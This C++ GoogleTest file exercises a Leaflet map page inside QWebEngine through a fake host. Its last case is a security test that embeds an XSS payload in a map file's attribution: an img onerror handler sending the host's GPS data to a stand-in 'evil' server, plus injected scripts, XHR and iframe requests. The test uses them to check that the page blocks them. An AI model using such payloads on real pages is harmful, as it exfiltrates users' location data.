// The map page's algorithms in the real engine, offscreen, with the host object answering
// from the test. One page serves every case of this file (a page load costs about 2 s).
#include <QTemporaryDir>
#include <QWebEngineView>
#include <QWidget>

#include <gtest/gtest.h>

#include <cmath>
#include <memory>

#include "appcore/ui_text.h"
#include "loopback_http_server.h"
#include "map/host_web_view_funcs.h"
#include "map/map_dlg.h"
#include "map/map_scheme.h"
#include "map/map_tile_source.h"
#include "map/web_engine_holder.h"
#include "mbtiles_fixture.h"
#include "page_driver.h"

namespace quorva {
namespace {

using test::Eval;
using test::LoopbackHttpServer;
using test::Spin;
using test::WaitFor;

// One call of JS2C_OnClickCrashPoint as the page made it. The fields follow the call's parameter
// order, so the override's brace list fills them by position and a case can compare every
// argument.
struct Click {
    int ifile, igrid, ipos, valid;
    double lat, lng, speed, direction;
};

// The host side of the page, answering from the test.
class FakeFuncs : public IHostWebViewFuncs {
  public:
    // What JS2C_ConnectTest answers: 1 keeps the page online, 0 makes it tear its map down, as the
    // last MapPage case shows. SetUp puts it back to 1 before each case.
    int connect = 1;
    // Answer to JS2C_GetGPSData; {0.0} is a track with no fixes, only the count.
    TrackArray group{0.0};
    // Answer to JS2C_GetGridData; left empty, the call returns null in the page.
    std::optional<TrackArray> grid;
    // The picture's position as the page reads it, as text; "-1" is what SetUp restores, and
    // GetIndex turns it into index -1.
    std::string relJpgNum = "-1";
    std::string gridText;
    // Counters the cases wait on: the first JS2C_OnInitHtml marks the page loaded, and
    // setSendCalls rises each time the page asks the host to send.
    int initCalls = 0, setSendCalls = 0;
    std::vector<Click> clicks;
    // What JS2C_SetSend pushes back to the page; a status of pause or stop makes the page's tick
    // leave the marker where it is.
    double lat = 0.0, lng = 0.0;
    std::string status;
    // Set only after the window exists; until then JS2C_SetSend counts but sends nothing.
    CWebEngineHolder* holder = nullptr;

    int JS2C_ConnectTest() override { return connect; }
    void JS2C_OnInitHtml() override { ++initCalls; }
    TrackArray JS2C_GetGPSData() override { return group; }
    std::optional<TrackArray> JS2C_GetGridData(const std::string& text) override {
        gridText = text;
        return grid;
    }
    std::string JS2C_GetRelJpgNum() override { return relJpgNum; }
    void JS2C_OnClickCrashPoint(int ifile, int igrid, int ipos, int valid, double la, double ln,
                                double speed, double direction) override {
        clicks.push_back({ifile, igrid, ipos, valid, la, ln, speed, direction});
    }
    // Hands the page the loader address of the map scheme, the same value the host-call case
    // compares against.
    std::string JS2C_GetMapURL() override { return MapLoaderUrl().toStdString(); }
    // Counts first, then answers at once through the holder, so the update message reaches the
    // page from inside the page's own call.
    void JS2C_SetSend() override {
        ++setSendCalls;
        if (holder) holder->SendUpdate(lat, lng, status);
    }
};

// A straight track north from (lat, lng): one fix per step, position numbers 10, 20, ...
TrackArray Track(double lat, double lng, int fixes, double step = 0.0005) {
    // Each fix adds three values (latitude, longitude, position number). For example, two fixes
    // give {lat, lng, 10, lat + step, lng, 20, 6}.
    TrackArray t;
    for (int i = 0; i < fixes; ++i) {
        t.insert(t.end(), {lat + i * step, lng, 10.0 * (i + 1)});
    }
    // The last element counts the values before it, not the fixes: four fixes end with 12.
    t.push_back(static_cast<double>(t.size()));
    return t;
}

// One server, tile source, fake host and window serve every case, built once per suite. Each case
// must leave the page usable for the next one.
class MapPage : public ::testing::Test {
  protected:
    // Order matters: the tile source needs the server's address, the window needs the fake and the
    // tiles, and the fake needs the holder before the page's first send.
    static void SetUpTestSuite() {
        server = std::make_unique<test::LoopbackHttpServer>();
        ASSERT_TRUE(server->Start());
        server->SetReply(200, "image/png", test::LoopbackHttpServer::GridTilePng());
        MapTileSettings settings;
        settings.tileUrl = (server->BaseUrl() + "/{z}/{x}/{y}.png").toStdString();
        tiles = std::make_unique<CMapTileSource>(settings);
        funcs = std::make_unique<FakeFuncs>();
        window = std::make_unique<CMapDlg>(funcs.get(), tiles.get());
        window->resize(452, 348);
        holder = &window->Holder();
        funcs->holder = holder;
        // Start must succeed before show; a failed start stops the setup here.
        ASSERT_TRUE(window->Start());
        window->show();
        // The page's first JS2C_OnInitHtml is the sign that it has loaded; no case runs before it.
        ASSERT_TRUE(WaitFor([] { return funcs->initCalls == 1; })) << "the map never loaded";
    }
    // Releases in reverse order of construction. The holder pointer goes first because it points
    // into the window, and the window goes before the fake and tile source it uses.
    static void TearDownTestSuite() {
        holder = nullptr;
        window.reset();
        funcs.reset();
        tiles.reset();
        server.reset();
    }
    // Restores the fake's answers and empties the page's pins and lines, so each case starts
    // online, with nothing drawn and no click recorded.
    void SetUp() override {
        funcs->connect = 1;
        funcs->status = "pause";  // the tick leaves the lines alone unless a case wants it
        funcs->relJpgNum = "-1";
        funcs->clicks.clear();
        Run("cplist.ClearCrashPos(); orbitgrplist.RemoveLineList();");
    }

    // Evaluates a script in the shared page and returns its result.
    static QVariant Run(const QString& script) { return Eval(holder->Page(), script); }
    // The current track's lines: [[colour, points], ...] of histline, then of schline.
    static QString Lines() {
        // Only the colour and the point count of each line are serialised, so the expected strings
        // do not depend on floating-point coordinates.
        return Run("JSON.stringify([orbitgrplist.histline, orbitgrplist.schline].map(function (ls) "
                   "{"
                   " return ls.map(function (l) { return [l.options.color,"
                   " l.getLatLngs().length]; }); }))")
            .toString();
    }
    // The grid is set first because CreateGridLine(0) pulls the track from the host through
    // JS2C_GetGridData.
    void LoadGrid(const TrackArray& track) {
        funcs->grid = track;
        Run("orbitgrplist.CreateGridLine(0)");
    }

    // Static inline members give one instance for the whole suite, released in TearDownTestSuite.
    static inline std::unique_ptr<test::LoopbackHttpServer> server;
    static inline std::unique_ptr<CMapTileSource> tiles;
    static inline std::unique_ptr<FakeFuncs> funcs;
    static inline std::unique_ptr<CMapDlg> window;
    static inline CWebEngineHolder* holder = nullptr;
};

// The map library is loaded, the page has connected and built its map, tiles come from the
// loopback server, and a resize keeps the view's zoom factor.
TEST_F(MapPage, LoadsWithTheMapLibraryAndTilesFromTheScheme) {
    EXPECT_EQ(Run("typeof L.map").toString(), "function");
    EXPECT_EQ(Run("g_isInitConnect && g_isStartInitConnect && g_map !== null").toBool(), true);
    EXPECT_TRUE(WaitFor([] {
        return Run("document.querySelectorAll('.leaflet-tile-loaded').length").toInt() > 0;
    }));
    EXPECT_GT(server->Requests(), 0);
    EXPECT_NE(Run("document.querySelector('.leaflet-control-attribution').textContent")
                  .toString()
                  .indexOf("OpenStreetMap"),
              -1);
    EXPECT_DOUBLE_EQ(holder->View()->zoomFactor(), kMapZoomFactor);
    window->resize(500, 400);
    EXPECT_TRUE(WaitFor([] { return holder->View()->size() == QSize(500, 400); }));
    EXPECT_DOUBLE_EQ(holder->View()->zoomFactor(), kMapZoomFactor);
    // Puts back the suite's size so later cases see the same map extent.
    window->resize(452, 348);
}

// The page's own texts (language, title, the zoom buttons' tips) come from the UI text
// table in the chosen language.
TEST_F(MapPage, ItsOwnTextsAreInTheChosenLanguage) {
    // The page's lang attribute follows the language slot: ja for the Japanese slot, en for any
    // other.
    EXPECT_EQ(Run("document.documentElement.lang").toString(),
              LanguageSlot() == kJapaneseSlot ? "ja" : "en");
    EXPECT_EQ(Run("document.title").toString().toStdString(), UiText(UiTextId::kMap));
    EXPECT_EQ(
        Run("document.querySelector('.leaflet-control-zoom-in').title").toString().toStdString(),
        UiText(UiTextId::kMapZoomIn));
    EXPECT_EQ(
        Run("document.querySelector('.leaflet-control-zoom-out').title").toString().toStdString(),
        UiText(UiTextId::kMapZoomOut));
}

// Four points, two at each end of one step. A step of 0.0014 degrees of latitude splits the list
// into two segments, while 0.0013 does not.
TEST_F(MapPage, SplitsTheTrackAtGaps) {
    struct Case {
        double lat, dlat, dlng;
        int segments;
    } cases[] = {
        {10.0, 0.0014, 0.0, 2},  // along a meridian
        {10.0, 0.0013, 0.0, 1},
        {60.0, 0.0, 0.0028, 2},  // along the parallel at 60 degrees the step doubles
        {60.0, 0.0, 0.0026, 1},
        {-60.0, 0.0, -0.0028, 2},
    };
    // At 60 degrees a degree of longitude covers half the distance (cos 60 = 0.5), so a step of
    // 0.0028 there matches 0.0014 along a meridian. The negative row checks the southern side with
    // a westward step.
    for (const Case& c : cases) {
        const QString script = QString(
                                   "orbitgrplist.GetOrbitGroup([L.latLng(%1, 20), L.latLng(%1, 20),"
                                   " L.latLng(%1 + %2, 20 + %3), L.latLng(%1 + %2, 20 + %3)]);"
                                   " JSON.stringify(orbitgrplist.orbitlist)")
                                   .arg(c.lat, 0, 'f', 6)
                                   .arg(c.dlat, 0, 'f', 6)
                                   .arg(c.dlng, 0, 'f', 6);
        const QString segments = Run(script).toString();
        // Segments are index ranges into the points: one from 0 to 3, or 0..1 and 2..3 with the
        // gap between points 1 and 2.
        EXPECT_EQ(segments, c.segments == 2 ? R"([{"start":0,"end":1},{"start":2,"end":3}])"
                                            : R"([{"start":0,"end":3}])")
            << c.lat << " " << c.dlat << " " << c.dlng;
    }
    // A recording whose fixes jump 0.002 degrees after the third gets two lines.
    TrackArray track = Track(35.0, 139.0, 6);
    // The values are triples, so track[i * 3] is the latitude of fix i. Fixes 3 to 5 move 0.002
    // north, which makes the step after fix 2 0.0025, past the splitting distance.
    for (int i = 3; i < 6; ++i)
        track[i * 3] += 0.002;
    // Position 100 lies past the last fix (60), so both pieces are blue and schline stays empty.
    funcs->relJpgNum = "100";
    LoadGrid(track);
    EXPECT_EQ(Run("JSON.stringify(orbitgrplist.orbitlist)").toString(),
              R"([{"start":0,"end":2},{"start":3,"end":5}])");
    EXPECT_EQ(Lines(), R"([[["#0000FF",3],["#0000FF",3]],[]])");
}

// The page keeps points in single precision: a latitude equals its Math.fround value and not the
// double the host sent.
TEST_F(MapPage, CoordinatesAreHeldInSinglePrecision) {
    LoadGrid({35.6812345, 139.7671234, 10, 3});
    EXPECT_EQ(Run("orbitgrplist.gridlist.points[0].lat === Math.fround(35.6812345)").toBool(),
              true);
    EXPECT_EQ(Run("orbitgrplist.gridlist.points[0].lat === 35.6812345").toBool(), false);
    EXPECT_EQ(Run("orbitgrplist.gridlist.points[0].lng === Math.fround(139.7671234)").toBool(),
              true);
    // JpgNumList keeps the position number of each fix.
    EXPECT_EQ(Run("orbitgrplist.gridlist.JpgNumList[0]").toInt(), 10);
    // A track of one value or none draws nothing; neither does no track at all.
    for (const auto& empty :
         {std::optional<TrackArray>(TrackArray{0.0}), std::optional<TrackArray>(TrackArray{}),
          std::optional<TrackArray>()}) {
        // There are three empty cases: a track holding only the count 0, an empty array, and null
        // from the host. Each leaves no points.
        funcs->grid = empty;
        Run("orbitgrplist.CreateGridLine(0)");
        EXPECT_EQ(Run("orbitgrplist.gridlist.points.length").toInt(), 0);
    }
}

// GetIndex picks the last fix whose number lies below the position. Any position from 0 up to 20
// gives 0, and only -1 gives -1. For example, 25 gives fix 1 (number 20).
TEST_F(MapPage, CurrentPointIsTheLastFixBeforeThePosition) {
    LoadGrid(Track(35.0, 139.0, 4));  // position numbers 10, 20, 30, 40
    struct Case {
        const char* position;
        int index;
    } cases[] = {{"-1", -1}, {"0", 0},  {"5", 0},  {"10", 0}, {"11", 0}, {"20", 0},
                 {"21", 1},  {"30", 1}, {"31", 2}, {"40", 2}, {"41", 3}, {"100000", 3}};
    for (const Case& c : cases) {
        funcs->relJpgNum = c.position;
        EXPECT_EQ(Run("orbitgrplist.GetIndex()").toInt(), c.index) << c.position;
    }
    funcs->relJpgNum = "25";
    // With 25, the marker moves to point 1, and g_lastJpgNum keeps the position it moved for.
    Run("orbitgrplist.MoveMarker()");
    EXPECT_EQ(Run("g_marker.getLatLng().equals(orbitgrplist.gridlist.points[1])").toBool(), true);
    EXPECT_EQ(Run("g_lastJpgNum").toInt(), 25);
}

// Blue (histline) runs from the start to the current point, and red (schline) from it to the end.
// With 25 the current point is index 1, so blue holds points 0..1 (2) and red holds 1..3 (3).
TEST_F(MapPage, LinesAreBlueUpToThePositionAndRedBeyond) {
    LoadGrid(Track(35.0, 139.0, 4));
    struct Case {
        const char* position;
        const char* lines;
    } cases[] = {
        {"5", R"([[],[["#FF0000",4]]])"},                // before the first fix: all red
        {"25", R"([[["#0000FF",2]],[["#FF0000",3]]])"},  // the current point in both
        {"100", R"([[["#0000FF",4]],[]])"},              // after the last: all blue
    };
    for (const Case& c : cases) {
        funcs->relJpgNum = c.position;
        Run("orbitgrplist.MoveMarker()");
        EXPECT_EQ(Lines(), c.lines) << c.position;
    }
    // Position 5 gives index 0, so the marker sits on the first point even though no fix has
    // passed yet.
    funcs->relJpgNum = "5";
    Run("orbitgrplist.MoveMarker()");
    EXPECT_EQ(Run("g_marker.getLatLng().equals(orbitgrplist.gridlist.points[0])").toBool(), true);
    // The list's track lies below, faint red.
    funcs->group = Track(35.0, 139.0, 8);
    Run("orbitgrplist.CreateLine()");
    EXPECT_EQ(Run("JSON.stringify(orbitgrplist.grpline.map(function (l) { return [l.options.color,"
                  " l.options.opacity, l.options.pane]; }))")
                  .toString(),
              R"([["#FF0000",0.5,"line1"]])");
}

// Each status is held through one tick while the position has jumped to 100, and the marker must
// not follow. The tick still copies the status, as sent and capitals included, into the hidden
// map_status field.
TEST_F(MapPage, PauseAndStopHoldTheMarker) {
    LoadGrid(Track(35.0, 139.0, 4));
    funcs->relJpgNum = "5";
    Run("orbitgrplist.MoveMarker()");
    // lat and lng go out with every send; the status decides whether a tick moves the marker.
    funcs->lat = 35.0;
    funcs->lng = 139.0;
    funcs->relJpgNum = "100";  // the picture moved on
    const QString atLast = "g_marker.getLatLng().equals(orbitgrplist.gridlist.points[3])";
    for (const char* status : {"pause", "STOP"}) {
        funcs->status = status;
        Spin(1300);  // a tick
        EXPECT_EQ(Run(atLast).toBool(), false) << status;
        EXPECT_EQ(Run("document.getElementById('map_status').value").toString(), status);
    }
    // With stop the host redraws once itself.
    Run("orbitgrplist.MoveMarker()");
    // Only the explicit MoveMarker call has moved the marker to the last point.
    EXPECT_EQ(Run(atLast).toBool(), true);
    funcs->relJpgNum = "5";
    funcs->status = "";  // playing: every tick follows
    EXPECT_TRUE(WaitFor(
        [&] {
            return Run("g_marker.getLatLng().equals(orbitgrplist.gridlist.points[0])").toBool();
        },
        3000));
    // Pause is restored so the tick leaves the lines alone for the next case.
    funcs->status = "pause";
}

// The page's tick calls JS2C_SetSend and the fake answers with an update. Waiting for two more
// sends makes sure that at least one whole update arrived after the values were set.
TEST_F(MapPage, UpdateMessageFillsTheHiddenInputs) {
    funcs->lat = 35.5;
    funcs->lng = 139.25;
    funcs->status = "pause";
    const int before = funcs->setSendCalls;
    ASSERT_TRUE(WaitFor([&] { return funcs->setSendCalls > before + 1; }, 3000));
    EXPECT_EQ(Run("document.getElementById('map_lat').value").toString(), "35.500000");
    EXPECT_EQ(Run("document.getElementById('map_lng').value").toString(), "139.250000");
    // The holder keeps the last values it read, as text.
    EXPECT_EQ(holder->LatitudeText(), "35.500000");
    // A message of another command changes nothing.
    Run(R"(window.chrome.webview.__dispatch({"map_lat":"1.0","val_command":"other"}))");
    EXPECT_EQ(Run("document.getElementById('map_lat').value").toString(), "35.500000");
    // A message from the page with missing keys: the missing ones read as empty.
    Run(R"(window.chrome.webview.postMessage({"map_status":"stop"}))");
    EXPECT_EQ(holder->StatusText(), "stop");
    EXPECT_EQ(holder->LatitudeText(), "");
    EXPECT_EQ(holder->LongitudeText(), "");
}

// Calls each host method straight through the sync host object and checks that arguments and
// results cross the bridge unchanged.
TEST_F(MapPage, EveryHostCallReachesTheHostWithItsArguments) {
    const QString sample = "chrome.webview.hostObjects.sync.sample.";
    funcs->relJpgNum = "77";
    EXPECT_EQ(Run(sample + "JS2C_GetRelJpgNum()").toString(), "77");
    funcs->connect = 0;
    EXPECT_EQ(Run(sample + "JS2C_ConnectTest()").toInt(), 0);
    funcs->connect = 1;
    EXPECT_EQ(Run(sample + "JS2C_ConnectTest()").toInt(), 1);
    EXPECT_EQ(Run(sample + "JS2C_GetMapURL()").toString(), MapLoaderUrl());
    funcs->group = {35.25, 139.5, 7, 3};
    EXPECT_EQ(Run("JSON.stringify(" + sample + "JS2C_GetGPSData())").toString(),
              "[35.25,139.5,7,3]");
    funcs->grid.reset();
    EXPECT_EQ(Run(sample + "JS2C_GetGridData('abc') === null").toBool(), true);
    EXPECT_EQ(funcs->gridText, "abc");
    Run(sample + "JS2C_OnClickCrashPoint(1, 2, 1234, 1, 35.5, 139.25, 42.5, 90)");
    ASSERT_EQ(funcs->clicks.size(), 1u);
    const Click& c = funcs->clicks[0];
    EXPECT_EQ(std::tie(c.ifile, c.igrid, c.ipos, c.valid), std::make_tuple(1, 2, 1234, 1));
    EXPECT_EQ(std::tie(c.lat, c.lng, c.speed, c.direction),
              std::make_tuple(35.5, 139.25, 42.5, 90.0));
    // initCalls is put back afterwards, so it keeps counting page loads for the offline case.
    const int inits = funcs->initCalls;
    Run(sample + "JS2C_OnInitHtml()");
    EXPECT_EQ(funcs->initCalls, inits + 1);
    funcs->initCalls = inits;
    const int sends = funcs->setSendCalls;
    Run(sample + "JS2C_SetSend()");
    // At least one, because the page's own tick may also call JS2C_SetSend between the two reads.
    EXPECT_GE(funcs->setSendCalls, sends + 1);
    EXPECT_EQ(Run(sample + "TestMethod('abc', 7)").toString(), "TestMethod(abc, 7) called.\n");
}

// A pin's kind picks its icon from g_iconurl. Kind 9 has no picture and falls back to the
// library's default marker with its shadow.
TEST_F(MapPage, EventPinsByKindAndTheirClick) {
    Run("cplist.AddCrashPos(5, 0.1, 0.2, 0.3, 0, 2, 1234, 35.5, 139.25, 1, 42.5, 0)");
    Run("cplist.AddCrashPos(9, 0.1, 0.2, 0.3, 0, 2, 99, 35.6, 139.3, 1, 0, 0)");
    ASSERT_EQ(Run("cplist.markers.length").toInt(), 2);
    EXPECT_EQ(
        Run("cplist.markers[0].marker.options.icon.options.iconUrl === g_iconurl[5]").toBool(),
        true);
    // A kind without a picture: the library's default pin, with the shadow.
    EXPECT_EQ(Run("cplist.markers[1].marker.options.icon.options.iconUrl").toString(),
              "leaflet/images/marker-icon.png");
    EXPECT_EQ(Run("cplist.markers[1].marker.options.icon.options.shadowUrl === g_shadow").toBool(),
              true);
    // A complete element with the expected natural width shows that the default picture was
    // actually fetched.
    EXPECT_EQ(Run("cplist.markers[1].marker.getElement().complete &&"
                  " cplist.markers[1].marker.getElement().naturalWidth")
                  .toInt(),
              25);
    // levely keeps the second G value of the AddCrashPos call.
    EXPECT_EQ(Run("cplist.markers[0].levely").toDouble(), 0.2);

    // A click reports the pin's stored values back through JS2C_OnClickCrashPoint.
    Run("cplist.markers[0].marker.fire('click')");
    ASSERT_EQ(funcs->clicks.size(), 1u);
    EXPECT_EQ(funcs->clicks[0].ipos, 1234);
    EXPECT_EQ(funcs->clicks[0].igrid, 2);
    EXPECT_EQ(funcs->clicks[0].lat, 35.5);

    // ClearCrashPos empties the list and takes the pins' icons off the map; the one icon left is
    // g_marker.
    Run("cplist.ClearCrashPos()");
    EXPECT_EQ(
        Run("cplist.markers.length + document.querySelectorAll('.leaflet-marker-icon').length")
            .toInt(),
        1);  // only the position marker is left
}

// Stays last: the page goes offline and comes back.
TEST_F(MapPage, ZzLosingTheConnectionTearsTheMapDownAndRegainingItRebuilds) {
    // This case takes the shared page offline, so it comes after every other case. It ends with
    // connect at 1 and the map rebuilt.
    funcs->lat = 35.0;
    funcs->lng = 139.0;
    funcs->connect = 0;
    ASSERT_TRUE(WaitFor([] { return Run("g_map === null && g_script === null").toBool(); }, 4000));
    EXPECT_EQ(Run("g_isInitConnect || g_isStartInitConnect").toBool(), false);
    // Drawing calls made while offline are accepted but draw nothing.
    Run("orbitgrplist.CreateGridLine(0); cplist.AddCrashPos(5,0,0,0,0,0,1,35,139,1,0,0)");
    EXPECT_EQ(Run("cplist.markers.length").toInt(), 0);  // nothing draws while offline
    const int inits = funcs->initCalls;
    funcs->connect = 1;
    // The reconnect counts as a new page load: one more JS2C_OnInitHtml.
    EXPECT_TRUE(WaitFor([&] { return funcs->initCalls == inits + 1; }, 4000));
    EXPECT_EQ(Run("g_isInitConnect && g_map !== null").toBool(), true);
}

// A map file whose attribution is a script and a request: it shows as text, nothing of it
// runs and nothing leaves; the page's policy also stops what a script of the page could still
// put in (inline handlers and scripts, pictures and requests to other places), while the
// host object, the map library, its pictures and the file's tiles still work.
TEST(MapPageSecurity, AHostileAttributionIsTextAndNothingLeaves) {
    // Anything the hostile markup or the injected content tried to load would go to this server,
    // so a request count of zero shows that nothing left.
    LoopbackHttpServer evil;
    ASSERT_TRUE(evil.Start());
    evil.SetReply(200, "image/png", LoopbackHttpServer::GridTilePng());
    const QByteArray leak = evil.BaseUrl() + "/leak";
    QTemporaryDir dir;
    const std::string file = dir.filePath("evil.mbtiles").toStdString();
    // The attribution holds a bold tag, an image whose error handler would set __pwned and send
    // the host's GPS data away, and an inline script that would also set __pwned.
    const std::string attribution =
        "Evil <b>Maps</b><img src=\"" + leak.toStdString() +
        "?img\" onerror=\"window.__pwned = 1; new Image().src = '" + leak.toStdString() +
        "?' + JSON.stringify(chrome.webview.hostObjects.sync.sample.JS2C_GetGPSData())\">"
        "<script>window.__pwned = 2;</script>";
    ASSERT_EQ(test::MakeMbTilesFile(file, attribution), "");
    // The four tiles around 0, 0 at zoom 16, where the page starts.
    const std::string png = LoopbackHttpServer::GridTilePng().toStdString();
    // At zoom 16 there are 65536 tiles a side, so x and y of 32767 and 32768 surround 0, 0. The
    // row is flipped as (1 << 16) - 1 - y for the MBTiles numbering, which counts rows from the
    // south.
    for (int x : {32767, 32768})
        for (int y : {32767, 32768})
            ASSERT_EQ(test::PutTile(file, 16, x, (1 << 16) - 1 - y, png), "");
    MapTileSettings settings;
    settings.mbtilesPath = file;
    CMapTileSource tiles(settings);
    FakeFuncs funcs;
    // A track near 0, 0 gives the hostile script some data to try to send.
    funcs.group = Track(0.0, 0.0, 3);
    CMapDlg window(&funcs, &tiles);
    window.resize(452, 348);
    funcs.holder = &window.Holder();
    ASSERT_TRUE(window.Start());
    window.show();
    ASSERT_TRUE(WaitFor([&] { return funcs.initCalls == 1; })) << "the map never loaded";
    QWebEnginePage* page = window.Holder().Page();
    auto run = [&](const QString& script) { return Eval(page, script); };

    // Tiles must still load, so a policy that also blocked the file's tiles fails here instead of
    // passing silently.
    EXPECT_TRUE(WaitFor([&] {
        return run("document.querySelectorAll('.leaflet-tile-loaded').length").toInt() > 0;
    })) << "the map file's tiles do not load under the page's policy";
    const QString shown =
        run("document.querySelector('.leaflet-control-attribution').textContent").toString();
    EXPECT_NE(shown.indexOf("Evil Maps"), -1) << shown.toStdString();
    // None of the markup became elements inside the attribution control.
    EXPECT_EQ(run("document.querySelectorAll('.leaflet-control-attribution img,"
                  " .leaflet-control-attribution script, .leaflet-control-attribution b')"
                  ".length")
                  .toInt(),
              0);

    // What a script of the page could still put in: none of it runs or loads.
    run("document.body.insertAdjacentHTML('beforeend', '<img src=\"data:,\"'"
        " + ' onerror=\"window.__inline = 1\" onload=\"window.__inline = 1\">');"
        "var s = document.createElement('script'); s.textContent = 'window.__inline = 2';"
        "document.body.appendChild(s);"
        "new Image().src = '" +
        QString::fromUtf8(leak) +
        "?picture';"
        "try { var x = new XMLHttpRequest(); x.open('GET', '" +
        QString::fromUtf8(leak) +
        "?xhr'); x.send(); } catch (e) {}"
        "var f = document.createElement('iframe'); f.src = '" +
        QString::fromUtf8(leak) + "?frame'; document.body.appendChild(f);");
    // Gives every handler, script, image, request and frame time to run or load before the checks.
    test::Spin(1500);
    EXPECT_EQ(run("typeof window.__pwned").toString().toStdString(), "undefined");
    EXPECT_EQ(run("typeof window.__inline").toString().toStdString(), "undefined");
    EXPECT_EQ(evil.Requests(), 0) << evil.RequestLines().join(' ').toStdString();

    // The page still works: host calls, the library's own pictures, inline data pictures.
    EXPECT_EQ(
        run("chrome.webview.hostObjects.sync.sample.JS2C_GetRelJpgNum()").toString().toStdString(),
        "-1");
    // One pin uses the default picture and the other uses the picture of kind 5, so both the
    // library's images and the page's own icons are exercised under the policy.
    run("cplist.AddCrashPos(9, 0, 0, 0, 0, 0, 1, 0.0001, 0.0001, 1, 0, 0);"
        "cplist.AddCrashPos(5, 0, 0, 0, 0, 0, 2, 0.0002, 0.0002, 1, 0, 0)");
    // Each pin's picture must finish loading with the width the check expects for it.
    EXPECT_TRUE(WaitFor([&] {
        return run("cplist.markers.length === 2 &&"
                   " cplist.markers[0].marker.getElement().naturalWidth === 25 &&"
                   " cplist.markers[1].marker.getElement().naturalWidth === 32")
            .toBool();
    }));
}

}  // namespace
}  // namespace quorva
